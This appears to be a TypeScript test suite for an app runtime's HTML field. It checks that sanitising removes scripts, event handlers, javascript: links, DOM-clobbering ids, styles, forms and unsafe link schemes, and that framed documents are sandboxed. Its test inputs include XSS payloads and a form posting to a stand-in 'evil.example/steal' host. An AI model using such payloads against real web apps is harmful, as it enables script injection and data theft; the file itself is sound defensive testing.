// The HTML field: sanitised markup in its box, whole documents in a sandboxed frame, and markup
// that tries to take the runtime's ids, style the page, post a form or navigate the view away.

import type { AppDescription } from '../../host/builder/types';
import { ActionType, FieldType } from '../../src/core/enums';
import { state } from '../../src/core/globals';
import { getFieldValue, setFieldValue } from '../../src/fields/fieldValues';
import { captureGotInput } from '../../src/fields/inputChange';
import { linkNavigation } from '../../src/fields/link';
import { drive } from '../driver';
import { byId } from '../harness';

/**
 * Mixes harmless text with several kinds of active content. The script and the image handler would
 * each leave their own word in `window.hacked`, so an undefined value there shows that neither
 * ran.
 */
const hostile =
  '<p class="note">Ready <b>now</b></p><script>window.hacked = "script"</script>' +
  '<img src="x" onerror="window.hacked = \'img\'"><a href="javascript:Android.logout()">tap</a>' +
  '<iframe src="https://evil.example"></iframe>';

/**
 * `extraHtml` goes into the page as raw markup beside the two fields, for tests that need an
 * element the field list does not produce.
 */
function start(extraHtml = '') {
  const app: AppDescription = {
    name: 'Markup',
    homePage: 'm_home',
    pages: [
      {
        id: 'm_home',
        fields: [
          { Id: 'm_box', FieldType: FieldType.HTML },
          { Id: 'm_frame', FieldType: FieldType.HTML, HtmlAsIframe: true },
        ],
        extraHtml,
      },
    ],
  };
  // `window` outlives a single test, so a marker left by an earlier one has to go before the
  // runtime starts.
  delete (window as any).hacked;
  return drive({ apps: [app], singleApp: 'Markup' });
}

/**
 * Serialises a valid action list, in the same form as the app's own lists. If the runtime ever
 * took it for a definition, the CustomJS would run and leave `mark` in `window.hacked`.
 */
const plantedScript = (mark: string) =>
  JSON.stringify([{ Id: 'x', ActionType: ActionType.CustomJS, CustomJS: `window.hacked = '${mark}'` }]);

/** A page whose HTML field lies before a button, a bound input and the way to a second page. */
function startWithTargets() {
  const app: AppDescription = {
    name: 'Planted',
    homePage: 'p_home',
    variables: [{ Name: 'Order' }, { Name: 'Other' }],
    pages: [
      {
        id: 'p_home',
        fields: [
          { Id: 'p_box', FieldType: FieldType.HTML },
          {
            Id: 'p_btn',
            FieldType: FieldType.BUTTON,
            FieldText: 'Next',
            clickActions: [{ Id: 'g', ActionType: ActionType.GotoPage, Page: 'p_next' }],
          },
          { Id: 'p_qty', FieldType: FieldType.INPUT, BoundVariable: 'Order' },
        ],
      },
      {
        id: 'p_next',
        fields: [{ Id: 'p_seen', FieldType: FieldType.TEXT }],
        loadActions: [{ Id: 'n', ActionType: ActionType.SetField, Field: 'p_seen', TextValue: 'arrived' }],
      },
    ],
  };
  delete (window as any).hacked;
  return drive({ apps: [app], singleApp: 'Planted' });
}

// An id lookup returns the first match in document order, and p_box comes first on its page. An id
// that survived in the markup could therefore be found ahead of the runtime's own element, which
// is why these tests write the box before they trigger the lookup.
describe('markup that plants definitions under the runtime ids', () => {
  it('cannot replace the click actions that the next tap runs', () => {
    const d = startWithTargets();
    setFieldValue('p_box', `<div id="p_btn_fieldclickactions">${plantedScript('tap')}</div>`, true);
    d.tap('p_btn');
    // Both halves are needed: the first shows that the planted list did not run, the second that
    // the real list still did, rather than no list at all.
    expect((window as any).hacked).toBeUndefined();
    expect(state.g_currentPage).toBe('p_next');
  });

  it('cannot redirect the bound write of an input onto another variable', () => {
    const d = startWithTargets();
    // Same field and type as the real definition, with only the variable changed. If it were read,
    // the 12 typed below would land in Other and leave Order without it.
    const fake = JSON.stringify({ Id: 'p_qty', FieldType: FieldType.INPUT, BoundVariable: 'Other' });
    setFieldValue('p_box', `<div id="p_qty_json">${fake}</div>`, true);
    byId<HTMLInputElement>('p_qty').value = '12';
    captureGotInput('p_home', 'p_qty');
    expect(d.records('Planted')).toMatchObject({ Order: '12' });
    expect(d.records('Planted').Other).toBeUndefined();
  });

  it('cannot run a page-load list of its own on the way to that page', () => {
    const d = startWithTargets();
    // The planted id belongs to a page that is not open yet, so the tap has to navigate first. The
    // text 'arrived' comes from the load list that p_next really has.
    setFieldValue('p_box', `<div id="p_next_pageloadactions">${plantedScript('load')}</div>`, true);
    d.tap('p_btn');
    expect((window as any).hacked).toBeUndefined();
    expect(byId('p_seen').textContent).toBe('arrived');
  });

  it('keeps no id, name or reference to an element of the page document', () => {
    start();
    setFieldValue(
      'm_box',
      '<p id="m_frame">a</p><input name="m_box" value="v"><label for="m_frame">l</label><button form="f">b</button>',
      true,
    );
    const box = byId('m_box');
    expect(box.querySelector('input')?.value).toBe('v');
    expect(box.querySelector('[id], [name], [for], [form]')).toBeNull();
    // m_box comes before m_frame in the page, so a paragraph that had kept this id would be
    // returned here instead of the frame.
    expect(document.getElementById('m_frame')).toBeInstanceOf(HTMLIFrameElement);
  });
});

describe('markup that reaches beyond its box', () => {
  it.each([
    ['a style element', '<p>kept</p><style>body { display: none }</style>'],
    ['a style element inside a drawing', '<svg><style>* { fill: red }</style></svg><p>kept</p>'],
  ])('loses %s, which would restyle the page', (_what, markup) => {
    start();
    // Counted before the write, because a style element that takes effect anywhere in the document
    // adds a sheet, even if it has ended up outside the box where the next query looks.
    const sheets = document.styleSheets.length;
    setFieldValue('m_box', markup, true);
    expect(byId('m_box').querySelector('style')).toBeNull();
    expect(byId('m_box').textContent).toContain('kept');
    expect(document.styleSheets.length).toBe(sheets);
  });

  it('loses its forms and the attributes that submit off the device, keeping their controls', () => {
    start();
    setFieldValue(
      'm_box',
      '<form action="https://evil.example/steal" method="post"><input value="v">' +
        '<button formaction="https://evil.example/x">Send</button></form>',
      true,
    );
    const box = byId('m_box');
    // The form element goes but its children move up into the box: the input keeps its value and
    // the button its text, without the attribute that names an address of its own.
    expect(box.querySelector('form, [formaction]')).toBeNull();
    expect(box.querySelector('input')?.value).toBe('v');
    expect(box.querySelector('button')?.textContent).toBe('Send');
  });

  describe('links', () => {
    // Starts the runtime, writes the markup and clicks its link. Both navigation functions are
    // replaced before the click, so the test records where a tap would lead without leaving the
    // page.
    function tapLink(markup: string) {
      start();
      const openNewWindow = vi.spyOn(linkNavigation, 'openNewWindow').mockImplementation(() => {});
      const goTo = vi.spyOn(linkNavigation, 'goTo').mockImplementation(() => {});
      setFieldValue('m_box', markup, true);
      const link = byId('m_box').querySelector('a, area')!;
      // The click must bubble to reach a handler above the element it starts on, and must be
      // cancelable, or `defaultPrevented` would stay false whatever the handler does.
      const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
      // Clicks the bold text inside the link when there is some, otherwise the link itself.
      // `dispatchEvent` returns false for a cancelled event, and `??` passes over only null and
      // undefined, so a cancelled click on the bold text is not sent a second time.
      link.querySelector('b')?.dispatchEvent(tap) ?? link.dispatchEvent(tap);
      return { link, tap, openNewWindow, goTo };
    }

    it.each([
      ['<a href="https://example.com/help">help</a>', 'https://example.com/help'],
      ['<a href="http://example.com" target="_top" rel="opener"><b>in bold</b></a>', 'http://example.com/'],
      ['<a href="mailto:orders@example.com">write</a>', 'mailto:orders@example.com'],
      ['<a href="tel:+15550100">call</a>', 'tel:+15550100'],
      ['<svg><a xlink:href="https://example.com/x"><text>svg</text></a></svg>', 'https://example.com/x'],
    ])('%s opens %s in a new window without a way back, never in the view', (markup, url) => {
      const { link, tap, openNewWindow, goTo } = tapLink(markup);
      expect(tap.defaultPrevented).toBe(true);
      expect(openNewWindow).toHaveBeenCalledWith(url);
      expect(goTo).not.toHaveBeenCalled();
      expect(link.getAttribute('href')).toBe(url);
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    });

    // Other schemes, relative addresses and fragments are all refused. The tap is still cancelled
    // although the link has no address left to follow.
    it.each([
      '<a href="intent://scan/#Intent;end">app</a>',
      '<a href="file:///sdcard/x">file</a>',
      '<a href="index.html?app=Other">relative</a>',
      '<a href="#p_home">fragment</a>',
      '<map><area href="sms:+15550100" shape="rect" coords="0,0,9,9"></map>',
    ])('%s loses its address and opens nothing', (markup) => {
      const { link, tap, openNewWindow, goTo } = tapLink(markup);
      expect(tap.defaultPrevented).toBe(true);
      expect(link.hasAttribute('href')).toBe(false);
      expect(openNewWindow).not.toHaveBeenCalled();
      expect(goTo).not.toHaveBeenCalled();
    });
  });
});

describe('the HTML field', () => {
  it('puts sanitised markup into its box: no scripts, event attributes, script links or frames', () => {
    start();
    setFieldValue('m_box', hostile, true);
    const box = byId('m_box');
    expect(box.querySelector('p.note b')?.textContent).toBe('now');
    expect(box.querySelector('script, iframe')).toBeNull();
    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    expect(box.querySelector('a')?.getAttribute('href') ?? '').not.toMatch(/javascript:/i);
    expect((window as any).hacked).toBeUndefined();
    // The box has content by now, but an HTML field does not hand its markup back as a value.
    expect(getFieldValue('m_box')).toBe('');
  });

  it('shows a whole document in a frame sandboxed without scripts or the runtime origin', () => {
    start();
    const frame = byId<HTMLIFrameElement>('m_frame');
    // Loosens the frame first, so the expectation below shows that writing the value sets the
    // attribute again instead of keeping what it finds.
    frame.setAttribute('sandbox', 'allow-scripts allow-same-origin');
    setFieldValue(
      'm_frame',
      `<html><head><style>p { color: red }</style></head><body>${hostile}</body></html>`,
      true,
    );
    expect(frame.getAttribute('sandbox')).toBe('');
    expect(frame.srcdoc).toContain('<p class="note">Ready <b>now</b></p>');
    // Unlike in the box, a style element stays here, because a framed document can style only
    // itself.
    expect(frame.srcdoc).toContain('p { color: red }');
    expect(frame.srcdoc).not.toMatch(/<script|onerror|javascript:|<iframe/i);
  });

  it('gives the framed document no ids, names, forms or unsafe links, and no target outside the frame', () => {
    start();
    setFieldValue(
      'm_frame',
      '<html><body><p id="m_box">p</p><input name="m_box"><form action="https://evil.example/">' +
        '<input value="v"></form><a href="intent://x">app</a><a href="https://example.com/" target="_top">web</a></body></html>',
      true,
    );
    // Parses the result again, so the checks look at real elements and attributes rather than at
    // text that might merely resemble them.
    const framed = new DOMParser().parseFromString(byId<HTMLIFrameElement>('m_frame').srcdoc, 'text/html');
    expect(framed.querySelector('[id], [name], form, [target]')).toBeNull();
    expect(framed.querySelector('input[value="v"]')).not.toBeNull();
    expect(Array.from(framed.querySelectorAll('a'), (a) => a.getAttribute('href'))).toEqual([
      null,
      'https://example.com/',
    ]);
  });

  it('makes a sandboxed frame inside a box that the page document gave for the frame form', () => {
    // m_other is a plain div with a definition beside it, so there is no frame to fill: the write
    // has to create one inside the div and sandbox it.
    start(
      '<div id="m_other"></div><script type="application/json" id="m_other_json">{"Id":"m_other","FieldType":33,"HtmlAsIframe":true}</script>',
    );
    setFieldValue('m_other', '<p>hi</p>', true);
    const frame = byId('m_other').querySelector('iframe');
    expect(frame?.getAttribute('sandbox')).toBe('');
    expect(frame?.srcdoc).toContain('<p>hi</p>');
  });
});
